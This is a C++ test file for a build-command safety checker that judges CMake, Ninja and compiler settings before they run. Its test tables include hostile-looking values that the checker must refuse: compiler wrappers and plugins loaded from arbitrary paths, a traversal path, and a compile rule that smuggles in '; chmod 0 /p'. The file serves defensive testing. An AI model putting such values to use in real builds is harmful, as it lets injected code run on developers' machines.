    for (size_t at = 0; (at = t.find("function(", at)) != std::string::npos; at++) {
      // "function(" is 9 characters long, so the name begins at at + 9 and ends at the next space
      // or bracket: "function(wipe d)" gives "wipe". "endfunction()" matches as well and gives an
      // empty name, which no command has. The search is for lower-case "function(", so macros add
      // no names.
      const size_t end = t.find_first_of(" )", at + 9);
      defined.insert(t.substr(at + 9, end - at - 9));
    }
  // A pass of its own, after the names from all files are collected, because a function defined in
  // one file can be called in another.
  for (const auto& t : texts) {
    std::string why;
    // why is not looked at again, as the first pass has checked the same texts.
    for (const auto& n : cmake_commands_called(t, &why))
      EXPECT_TRUE(cmake_command_kind(n) != CMakeKind::Unknown || defined.count(n)) << n << " has no row";
  }
  // Shows that the table does answer Unknown; if it never did, the loop above could not fail.
  EXPECT_EQ(cmake_command_kind("frobnicate"), CMakeKind::Unknown);
  EXPECT_EQ(cmake_command_kind("execute_process"), CMakeKind::Runs);
  // CMake takes command names in either case, so the upper-case form must find the same row.
  EXPECT_EQ(cmake_command_kind("FILE"), CMakeKind::ChangesFiles);
}

// This repository's own configure is read whole, and what it runs is
// what the floor lets run.
TEST(ProjectRuns, ThisRepositorysConfigureIsRead) {
  // Names the source tree to read; as in the test before, it must be set.
  const char* root = std::getenv("RUVAK_SOURCE_DIR");
  ASSERT_NE(root, nullptr);
  // build/x is relative to the source tree and is only named here. The same options appear in the
  // line judged below, so change both together.
  const std::vector<std::string> args = {"-S", ".", "-B", "build/x", "-G", "Ninja"};
  const Reading r = read_cmake(args, std::vector<bool>(args.size()), root);
  // Any command or value the reader cannot follow in the repository's own files shows up here,
  // with its reason.
  EXPECT_EQ(r.unread, "");
  const std::string text = all_text(r);
  // These two fragments come from the repository's own CMake files. They prove that the reading
  // got as far as a program that is run and a file that is written; when those files change, the
  // fragments may have to follow.
  EXPECT_NE(text.find("objdump -p"), std::string::npos) << text;
  EXPECT_NE(text.find(": > build/x/ruvak_pch_"), std::string::npos) << text;
  // The same configure, now as a shell line through the floor. The reading above can be complete
  // and the line still be refused for what it contains, so both are checked.
  const FloorVerdict v = safety_floor_block("cmake -S . -B build/x -G Ninja", root);
  EXPECT_FALSE(v.blocked) << v.reason;
  // Building the tests' own build directory, which may configure again.
  if (const char* b = std::getenv("RUVAK_BINARY_DIR"); b && fs::exists(std::string(b) + "/CMakeCache.txt")) {
    // Done only when RUVAK_BINARY_DIR is set and holds a CMakeCache.txt; otherwise this part is
    // passed over without a failure. The cache matters because a build may first configure again
    // from the directory it names.
    const FloorVerdict build = safety_floor_block("cmake --build " + std::string(b) + " -j3 --target ruvak", root);
    EXPECT_FALSE(build.blocked) << build.reason;
    // The same build started through ninja, which has a reader of its own and must come to the
    // same verdict.
    const FloorVerdict ninja = safety_floor_block("ninja -C " + std::string(b) + " -j3 ruvak", root);
    EXPECT_FALSE(ninja.blocked) << ninja.reason;
  }
}

// Readers of programs the floor meets as commands of their own (the
// interpreters' readers are reached through the interpreter's row).
bool commands_of_their_own(Reader r) {
  // There is no default on purpose: a compiler that warns about unhandled enumerators can then
  // point here when a Reader is added, and its group has to be chosen.
  switch (r) {
    case Reader::Makefile:
    case Reader::PackageScripts:
    case Reader::PythonTests:
    case Reader::CMakeLists:
    case Reader::Ninja:
    case Reader::CTest:
    case Reader::CPack:
    // All the labels above share this result: the floor meets their programs as the command of a
    // line.
    case Reader::ProjectCode: return true;
    case Reader::PythonModules:
    // Python and Node are reached through the rows of their interpreters, so the comparison of the
    // two tables must leave them out.
    case Reader::NodeModules: return false;
  }
  // Reached only by a value with no label above. It keeps the function from ending without a
  // result.
  return false;
}

// Every program the floor knows to run commands from files of a project
// has a reader here, and every reader's program is in the floor's table.
TEST(ProjectRuns, EveryRunnerIsClassified) {
  // Fetched once and used for both directions of the comparison.
  const auto floor = file_running_programs();
  for (const auto& f : floor) {
    // Null when the program has no reader here, so it is tested before r->reader is used.
    const Runner* r = runner(f.name);
    // An equality and not a simple check for a reader: a program marked as reading project files
    // needs one, and a program not marked so must have none.
    EXPECT_EQ(f.reads_project_files, r != nullptr) << f.name;
    if (r) {
      // A reader in the other group would be skipped by the loop below, and the two tables could
      // then drift apart unnoticed.
      EXPECT_TRUE(commands_of_their_own(r->reader)) << f.name;
    }
  }
  // The other direction, from the readers to the floor. The first loop cannot see a reader whose
  // program is missing from the floor's table.
  for (const auto& r : runners()) {
    // Interpreter readers have no such entry to look for, so they are left out.
    if (!commands_of_their_own(r.reader)) continue;
    bool listed = false;
    // Name and flag must hold for the same entry; being listed without reads_project_files does
    // not count.
    for (const auto& f : floor) listed = listed || (f.name == r.name && f.reads_project_files);
    EXPECT_TRUE(listed) << r.name << " is read here but not in the floor's table of programs running files";
  }
  // Programs are also found under versioned or other names: python3.12 must lead to a reader like
  // plain python.
  for (const char* name : {"python3.12", "pypy3", "nodejs", "python"}) EXPECT_NE(runner(name), nullptr) << name;
  // The counterpart: a name that merely begins like a known one, such as python3x or nodes, must
  // not match.
  for (const char* name : {"python3x", "nodes", "perl"}) EXPECT_EQ(runner(name), nullptr) << name;
}

}  // namespace
}  // namespace ruvak::tools::project

namespace ruvak::tools::project {

// The variables and environment names that choose a configure's compilers,
// linkers and their flags each have a row; ordinary variables have none.
TEST(ProjectRuns, EveryCMakeSettingIsClassified) {
  // Covers the name patterns as well as fixed names: a language in the middle, as in
  // CMAKE_ASM_COMPILER, and a configuration at the end, as in CMAKE_CXX_FLAGS_RELEASE. A name
  // without a row would have its value left unjudged.
  for (const char* name : {"CMAKE_C_FLAGS",
                           "CMAKE_CXX_FLAGS_RELEASE",
                           "CMAKE_C_COMPILER_ARG1",
                           "CMAKE_REQUIRED_FLAGS",
                           "CMAKE_REQUIRED_DEFINITIONS",
                           "CMAKE_REQUIRED_LINK_OPTIONS",
                           "CMAKE_REQUIRED_LIBRARIES",
                           "CMAKE_EXE_LINKER_FLAGS",
                           "CMAKE_SHARED_LINKER_FLAGS_DEBUG",
                           "CMAKE_STATIC_LINKER_FLAGS",
                           "CMAKE_CXX_STANDARD_LIBRARIES",
                           "CMAKE_C_COMPILER",
                           "CMAKE_ASM_COMPILER",
                           "CMAKE_CUDA_HOST_COMPILER",
                           "CMAKE_CXX_COMPILER_AR",
                           "CMAKE_CXX_COMPILER_RANLIB",
                           "CMAKE_C_COMPILER_LAUNCHER",
                           "CMAKE_CXX_LINKER_LAUNCHER",
                           "CMAKE_LINKER",
                           "CMAKE_AR",
                           "CMAKE_RANLIB",
                           "CMAKE_MAKE_PROGRAM",
                           "CMAKE_CROSSCOMPILING_EMULATOR",
                           "CMAKE_C_COMPILE_OBJECT",
                           "CMAKE_CXX_LINK_EXECUTABLE",
                           "CMAKE_CXX_CREATE_SHARED_LIBRARY",
                           "CMAKE_CXX_ARCHIVE_CREATE",
                           "CMAKE_C_COMPILER_EXTERNAL_TOOLCHAIN"})
    EXPECT_TRUE(cmake_setting(name).has_value()) << name << " has no row";
  // The second argument true asks about environment names, which follow their own list: CC has a
  // row here and none when asked as a cmake variable below.
  for (const char* name : {"CC", "CXX", "CFLAGS", "CXXFLAGS", "CPPFLAGS", "LDFLAGS", "FC", "CUDACXX", "ASM"})
    EXPECT_TRUE(cmake_setting(name, true).has_value()) << name << " has no row";
  // Names that come close but have no row. MY_FLAGS shows that the ending is not enough, and
  // CMAKE_CXX_FLAGS-ADVANCED is an entry cmake keeps in its cache beside the variable, not the
  // flags themselves.
  for (const char* name : {"CMAKE_BUILD_TYPE", "CMAKE_CXX_STANDARD", "MY_FLAGS", "CC", "CMAKE_CXX_FLAGS-ADVANCED"})
    EXPECT_FALSE(cmake_setting(name).has_value()) << name;
  // A compiler launcher is classed with the build and not with the configure, so its value is left
  // for the judging of the build; the next test has a row that depends on this.
  EXPECT_EQ(cmake_setting("CMAKE_CXX_COMPILER_LAUNCHER"), Setting::BuildOnly);
  // The kind decides how a value is judged: a Program names what is run, while Flags are words
  // handed to it.
  EXPECT_EQ(cmake_setting("CMAKE_C_COMPILER"), Setting::Program);
  EXPECT_EQ(cmake_setting("CMAKE_C_FLAGS_DEBUG"), Setting::Flags);
}

// Judges the values of the settings. cmake_setting_unsafe returns the reason against a value, or
// an empty string when it has none.
TEST(ProjectRuns, CMakeSettingValues) {
  // A local type that hides the Case of the tables above inside this test.
  struct Case {
    const char* name;
    const char* value;
    // true expects an empty reason. The text of a reason is not compared, only whether there is
    // one.
    bool harmless;
  };
  // Similar spellings are paired to show that the argument decides and not the option:
  // "-fuse-ld=lld" passes and "-fuse-ld=/p/ld" does not, "-Wl,-z,relro" passes and
  // "-Wl,-plugin,./p.so" does not. Lists split by ";" are read as well as words split by spaces.
  // "/usr/bin/../../p/cc" begins like a system path but comes out as /p/cc, so it is refused. The
  // NOTFOUND value is what cmake stores after a search that failed, and names no program.
  const std::vector<Case> cases = {
      {"CMAKE_C_FLAGS", "-O2 -g -Wall -Wextra -std=c11 -DNDEBUG -DX=\"a\" -I/usr/include/x -fPIC", true},
      {"CMAKE_CXX_FLAGS", "-fsanitize=address,undefined -fno-omit-frame-pointer -march=native -pthread", true},
      {"CMAKE_EXE_LINKER_FLAGS", "-Wl,--as-needed -Wl,-z,relro -fuse-ld=lld -lm", true},
      {"CMAKE_REQUIRED_LINK_OPTIONS", "-fuse-ld=lld;LINKER:--pack-dyn-relocs=relr", true},
      {"CMAKE_REQUIRED_LIBRARIES", "m;pthread;Threads::Threads", true},
      {"CMAKE_C_COMPILER", "gcc", true},
      {"CMAKE_C_COMPILER", "/usr/bin/cc", true},
      {"CMAKE_C_COMPILER", "CMAKE_C_COMPILER-NOTFOUND", true},
      {"CMAKE_CXX_ARCHIVE_CREATE", "<CMAKE_AR> qcT <TARGET> <LINK_FLAGS> <OBJECTS>", true},
      {"CMAKE_C_COMPILER_LAUNCHER", "./anything", true},  // the build's, judged when building
      {"CMAKE_C_FLAGS", "-wrapper /p/w.sh", false},
      {"CMAKE_C_FLAGS", "-B/p/bin", false},
      {"CMAKE_C_FLAGS", "-fplugin=./p.so", false},
      {"CMAKE_C_FLAGS", "-specs=x.specs", false},
      {"CMAKE_C_FLAGS", "@flags.rsp", false},
      {"CMAKE_C_FLAGS", "-fuse-ld=/p/ld", false},
      {"CMAKE_C_FLAGS", "--ld-path=/p/ld", false},
      {"CMAKE_C_FLAGS", "-Xclang -load -Xclang ./p.so", false},
      {"CMAKE_EXE_LINKER_FLAGS", "-Wl,-plugin,./p.so", false},
      {"CMAKE_EXE_LINKER_FLAGS", "-Wl,--dynamic-linker=/p/ld.so", false},
      {"CMAKE_C_FLAGS", "-fprofile-use=/p/x", false},
      {"CMAKE_C_FLAGS", "-O2 \x02", false},
      {"CMAKE_REQUIRED_LIBRARIES", "/p/libx.so", false},
      {"CMAKE_C_COMPILER", "./cc.sh", false},
      {"CMAKE_C_COMPILER", "/p/cc.sh", false},
      {"CMAKE_C_COMPILER", "/usr/bin/../../p/cc", false},
      {"CMAKE_C_COMPILER", "gcc -wrapper /p/w.sh", false},
      {"CMAKE_C_COMPILER", "no-such-compiler-here", false},
      {"CMAKE_C_COMPILE_OBJECT", "sh w.sh", false},
      {"CMAKE_C_COMPILE_OBJECT", "<CMAKE_C_COMPILER> -o <OBJECT> -c <SOURCE> ; chmod 0 /p", false},
  };
  // Compares two booleans, so the row's name and value are added to the message; without them a
  // failure would not show which row it was.
  for (const auto& c : cases)
    EXPECT_EQ(cmake_setting_unsafe(c.name, c.value).empty(), c.harmless) << c.name << "=" << c.value;
  // Name and value are the same in both calls, so only the last argument, which says whether the
  // name comes from the environment, can change the answer.
  EXPECT_NE(cmake_setting_unsafe("CFLAGS", "-wrapper w.sh", true), "");
  EXPECT_EQ(cmake_setting_unsafe("CFLAGS", "-wrapper w.sh", false), "");  // no variable of cmake
}

}  // namespace ruvak::tools::project
